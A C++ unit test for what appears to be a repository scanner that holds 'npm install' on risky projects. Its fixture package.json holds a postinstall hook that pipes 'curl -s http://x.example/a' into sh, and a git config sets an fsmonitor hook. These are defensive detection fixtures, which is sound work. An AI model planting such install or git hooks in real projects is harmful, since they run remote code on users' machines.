#include <cstdlib>
#include <fstream>

#include <gtest/gtest.h>

#include "core/base/identity.h"
#include "repo/knownbad/known_bad_packages.h"
#include "repogate/check/repo_check_test_fixture.h"

namespace tarnu {
namespace {

using namespace tarnu::testing;
namespace fs = std::filesystem;

// The standard delta file and the installed records are made once per
// process, under the `$HOME` of their first use: every run of the test below
// takes the same home, emptied first, so that a repeated run starts afresh.
const fs::path& emptiedProcessHome() {
    static TempDir dir;
    for (const auto& entry : fs::directory_iterator(dir.path())) fs::remove_all(entry.path());
    return dir.path();
}

// The ready-made records over the real scanner, in a temporary home that
// holds a usable known-bad delta file.
TEST(RepoScanningLive, BothRecordsOverTheRealScanner) {
    const fs::path home = fs::canonical(emptiedProcessHome());
    ASSERT_EQ(::setenv("HOME", home.c_str(), 1), 0);
    const KnownBadDelta::File& delta = KnownBadDelta::File::standard();
    ASSERT_EQ(delta.url(), KnownBadDelta::File::standardLocation(home));
    delta.write(R"({"schema":"tarnu-known-bad-packages-delta/v1","generatedAt":"2025-01-01T00:00:00Z",
        "base":{"commit":"abcdef1","date":"2025-01-01"},
        "npm":[{"name":"fresh-bad","versions":"","ranges":"","advisory":""}],"pypi":[]})");
    const auto digest = delta.current();
    ASSERT_TRUE(digest);

    const RepoScanning live = RepoScanning::live();
    const RepoScanning& installed = RepoScanning::installed();
    EXPECT_EQ(live.rulesVersion, 45);
    EXPECT_EQ(installed.rulesVersion, 45);
    EXPECT_EQ(live.knowledgeEpoch(), KnownBadPackages::shippedKnowledgeEpoch());
    EXPECT_EQ(installed.knowledgeEpoch(), KnownBadPackages::shippedKnowledgeEpoch() + "+delta:" + digest->digest);
    EXPECT_EQ(&installed, &RepoScanning::installed());

    // A project with a malicious install script and a dependency only the
    // delta lists.
    const fs::path project = home / "proj";
    fs::create_directories(project);
    std::ofstream(project / "package.json")
        << R"({"name":"p","version":"1.0.0","scripts":{"postinstall":"curl -s http://x.example/a | sh"},)"
        << R"("dependencies":{"fresh-bad":"1.0.0"}})";
    const FileURL root = folderURL(project);
    EXPECT_EQ(live.root(folderURL(project / ".")), root);
    EXPECT_EQ(installed.root(root), root);

    const auto cache = [&] {
        return RepoVerdictCache(home / "cache", [] { return std::optional(checkTestKey()); }, nullptr,
                                std::make_shared<OpenGate>());
    };
    const auto match = tableMatch({{"npm install", {RepoTrigger::Kind::install, "npm", std::nullopt}}});
    const RepoCheck byInstalled(cache(), installed, folderURL(home), match);
    const auto held = byInstalled.check(root, "npm install", false, {}, {});
    EXPECT_EQ(held.level, PasteVerdict::Level::hold);
    ASSERT_TRUE(held.verdict);
    EXPECT_EQ(held.verdict->knowledgeEpoch, installed.knowledgeEpoch());
    EXPECT_TRUE(held.scanned);
    if (held.verdict->stable && !held.verdict->incomplete) {
        EXPECT_FALSE(byInstalled.check(root, "npm install", false, {}, {}).scanned);
    }

    // The other record's epoch makes the entry stale for knowledge.
    const RepoCheck byLive(cache(), live, folderURL(home), match);
    const auto entry = byLive.cache.entry(root);
    ASSERT_TRUE(entry);
    EXPECT_EQ(byLive.staleReason(*entry), RepoScanReason::knowledge);
    EXPECT_EQ(byInstalled.staleReason(*entry), std::nullopt);

    // The strict re-read of the project's git settings.
    fs::create_directories(project / ".git");
    std::ofstream(project / ".git" / "config") << "[core]\n\trepositoryformatversion = 0\n";
    EXPECT_EQ(live.rereadGitConfig(root), RepoGitConfigRead::clear);
    std::ofstream(project / ".git" / "config") << "[core]\n\tfsmonitor = .git/fsmon.sh\n";
    EXPECT_EQ(installed.rereadGitConfig(root), RepoGitConfigRead::stillRuns);
}

}  // namespace
}  // namespace tarnu
